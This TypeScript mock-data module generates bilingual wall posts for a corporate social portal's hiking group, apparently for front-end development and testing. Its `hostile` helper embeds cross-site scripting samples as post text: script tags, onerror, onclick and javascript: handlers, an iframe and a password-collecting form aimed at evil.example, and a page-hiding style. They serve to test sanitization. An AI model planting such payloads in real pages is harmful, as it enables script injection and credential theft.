import { WallPostRelObjectType as about } from '../../src/core/enumerations/social';
import { contentFormatType as formats } from '../../src/core/enumerations/content';
import type { Company } from '../company/companies';
import type { Activity } from '../company/courses/model';
import { sayFor, type Say } from '../company/courses/say';
import { inMinutes } from '../company/courses/when';
import { contentsOf } from '../company/offers';
import { coverAddress, covers } from '../company/pictures';
import { picture, plan, table } from './files';
import type { Comment, Post } from './model';

type Draft = Partial<Omit<Post, 'pictures' | 'comments'>> & {
  text: string;
  /** How many pictures it has. */
  shows?: number;
  comments?: Partial<Comment>[];
};

/** As the servers store it; the key is the mentioned thing's own. */
const mention = (type: number, id: number, name: string) =>
  `@[${type}#${id}#${name}#5f0c${id}#${9_000 + id}]`;

/** Whatever a post may hold that wants to do more than be read. */
const hostile = (say: Say) =>
  `<p>${say('Zararsız bir yazı.', 'A harmless text.')}</p><script>window.hacked = 1</script>
<img src="data:image/png,x" onerror="window.hacked = 2"><a href="javascript:window.hacked = 3">${say('Tıkla', 'Press me')}</a>
<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="password"></form>
<span class="mention![{*-*}]!1![{*-*}]!102![{*-*}]!1" onclick="window.hacked = 4">@${say('Sahte', 'Fake')}</span>
<style>body{display:none}</style><p style="position:fixed;top:0;left:0;font-size:90px">${'<b>'.repeat(1500)}${say('Son.', 'The end.')}</p>`;

const embed =
  '<iframe width="560" height="315" src="https://www.youtube.com/embed/aqz-KE-bpKQ" frameborder="0" allowfullscreen></iframe>';

/** One of every kind; most walls have them at their top. */
function varied(company: Company, activities: readonly Activity[], say: Say, id: number): Draft[] {
  const [activity] = activities;
  const film = contentsOf(activities).find(
    ({ course }) => course.contentFormat === formats.video && course.estimatedMin,
  );
  const recommends = (fields: Post['about']): Draft => ({ text: '-', about: fields });
  const cover = coverAddress('safety');
  return [
    {
      isPinned: true,
      isHtml: true,
      text: say(
        `<p><b>Pazar yürüyüşü:</b> 07.30, ana kapı.<br />Soruları ${mention(1, 102, 'Murat Özdemir')} yanıtlıyor.<br><br>Hazırlık için: ${mention(37, 1001, 'Hoş Geldin')} ve ${mention(6, 503, 'Kitap Kulübü')}.</p>`,
        `<p><b>Sunday’s walk:</b> 7:30, main gate.<br />Ask ${mention(1, 102, 'Murat Özdemir')}.<br><br>To prepare: ${mention(37, 1001, 'Welcome')} and ${mention(6, 503, 'Book Club')}.</p>`,
      ),
      likes: 12,
      comments: [
        {
          text: say('Ben varım!', 'Count me in!'),
          comments: [{ text: say('Harika.', 'Great.') } as Comment],
        },
        { text: say('Servis var mı?', 'Is there a bus?') },
      ],
    },
    {
      text: say(
        'Geçen haftaki yürüyüşten aklımda kalanlar: sabah sisi, dere kenarında içilen çay, dönüşte bastıran yağmur ve kimsenin şikâyet etmemesi. Bir dahaki sefere yağmurluk listesi yapalım; fazla yağmurluğu olan getirsin &amp; paylaşalım. Rota haritasını ve fotoğrafları da buraya ekleyeceğim, eksik kalanları siz tamamlayın. Bu arada, ilk kez gelecek olanlar için kısa parkur da hazır: 4 km, düz ve gölgeli.',
        'What stays with me from last week: the morning mist, tea by the stream, the rain on the way back, and nobody complaining. Let’s make a list of raincoats next time; whoever has a spare one brings it &amp; shares it. I’ll add the map and the pictures here as well, you fill in what is missing. By the way, a short route for newcomers is ready too: 4 km, flat and in the shade.',
      ),
    },
    { text: say('Zirveden bir kare.', 'From the top.'), shows: 1, likes: 31 },
    { text: say('Önce ve sonra.', 'Before and after.'), shows: 2 },
    { text: say('Beş durak, beş manzara.', 'Five stops, five views.'), shows: 5 },
    { text: hostile(say), isHtml: true },
    {
      text: say('Erzak listesi ekte.', 'The list of provisions.'),
      files: [table(id + 901, say('Erzak.xlsx', 'Provisions.xlsx'))],
    },
    { text: say('Afiş bu.', 'This is the poster.'), files: [picture(id + 902, 'environment')] },
    {
      text: say('Isınma hareketleri.', 'How to warm up.'),
      about: { WallPostQalvID: film ? `V${film.unit.record.id}` : '-1' },
      shows: 1,
    },
    { text: say('İzlemeye değer.', 'Worth watching.'), embedCode: embed },
    recommends({
      WallPostRelObjectType: about.RecommendEducation,
      WallPostRelObjectID: film?.course.objectID,
      WallPostRelReferenceID: film?.course.id,
      WallPostRelObjectName: film?.course.title,
      WallPostRelObjectURL: film?.activity.record.imageFileName,
    }),
    recommends({
      WallPostRelObjectType: about.RecommendedActivity,
      WallPostRelObjectID: activity?.record.objectID,
      WallPostRelReferenceID: activity?.record.id,
      WallPostRelObjectName: activity?.record.title,
      WallPostRelObjectURL: activity?.record.imageFileName,
    }),
    recommends({
      WallPostRelObjectType: about.RecommendSocialGroup,
      WallPostRelObjectID: 6_000_503,
      WallPostRelReferenceID: 503,
      WallPostRelObjectName: say('Kitap Kulübü', 'Book Club'),
      WallPostRelObjectURL: coverAddress('wellbeing'),
    }),
    {
      text: say('Servis saatleri değişti.', 'The shuttle times have changed.'),
      about: {
        WallPostRelObjectType: about.RecommendedWiki,
        WallPostRelObjectID: 6_900_001,
        WallPostRelObjectURL: 'portal/shuttle',
        WallPostRelObjectName: say('Servis Saatleri', 'Shuttle Times'),
        SmallImageUrl: cover,
      },
    },
    {
      text: say('Öneri kutusundan çıkanlar.', 'What was in the idea box.'),
      about: {
        WallPostRelObjectType: about.RecommendedBlog,
        WallPostRelObjectID: 6_900_002,
        WallPostRelObjectURL: 'portal/ideabox',
        WallPostRelObjectName: say('Öneri Kutusu', 'The Idea Box'),
        SmallImageUrl: cover,
      },
    },
    recommends({ WallPostRelObjectType: about.AddFileToGroup, WallPostRelObjectID: 7_001 }),
    recommends({
      WallPostRelObjectType: about.AddLinkToGroup,
      WallPostRelObjectID: 7_003,
      WallPostLinkURL: '&lt;a href="/portal/shuttle"&gt;/portal/shuttle&lt;/a&gt;',
    }),
    {
      text: say('Bu film kaldırılmış.', 'This film was taken away.'),
      about: { WallPostQalvID: 'V0' },
      shows: 1,
      files: [plan(id + 903, say('Plan.txt', 'Plan.txt'))],
    },
  ];
}

const ordinary = (say: Say) => [
  say('Hafta sonu hava güzel olacakmış.', 'The weather will be fine this weekend.'),
  say('Yeni ayakkabılar için önerisi olan var mı?', 'Can anybody recommend new boots?'),
  say('Katılan herkese teşekkürler!', 'Thanks to everybody who came!'),
  say('Matara bulundu, güvenlikte duruyor.', 'A bottle was found; the guards have it.'),
  say('Bir sonraki rota için oylama yarın.', 'We choose the next route tomorrow.'),
];

/** A group's wall, newest first. */
export function postsOf(
  company: Company,
  activities: readonly Activity[],
  groupID: number,
  count: number,
): Post[] {
  const say = sayFor(company);
  const first = groupID * 1000;
  const texts = ordinary(say);
  const drafts = varied(company, activities, say, first);
  const authorOf = (place: number) => 50_000 + ((place * 7) % 40);
  const write = (draft: Partial<Comment>, id: number, minutesAgo: number): Comment => ({
    ...{ id, objectID: 6_000_000 + id, author: authorOf(id), writtenOn: inMinutes(-minutesAgo) },
    ...{ text: '', isHtml: false, likes: id % 5, files: [] },
    ...draft,
    comments: (draft.comments ?? []).map((answer, place) =>
      writeComment(answer, id * 10 + place, minutesAgo - 1),
    ),
  });
  /** A comment is liked by its own id. */
  const writeComment = (draft: Partial<Comment>, place: number, minutesAgo: number): Comment => {
    const id = 10_000_000 + place;
    return write({ objectID: id, ...draft }, id, minutesAgo);
  };
  return Array.from({ length: count }, (_, place) => {
    const id = first + place;
    const draft: Draft = drafts[place] ?? { text: texts[place % texts.length]!, shows: place % 3 };
    const { shows = 0, isPinned = false, about: subject, comments = [], ...rest } = draft;
    return {
      ...write({ ...rest, comments: comments as Comment[] }, id, place * place * 20 + 3),
      ...{ isPinned, about: subject },
      pictures: Array.from({ length: shows }, (_, index) =>
        picture(id * 10 + index, covers[(place + index) % covers.length]!),
      ),
    };
  });
}
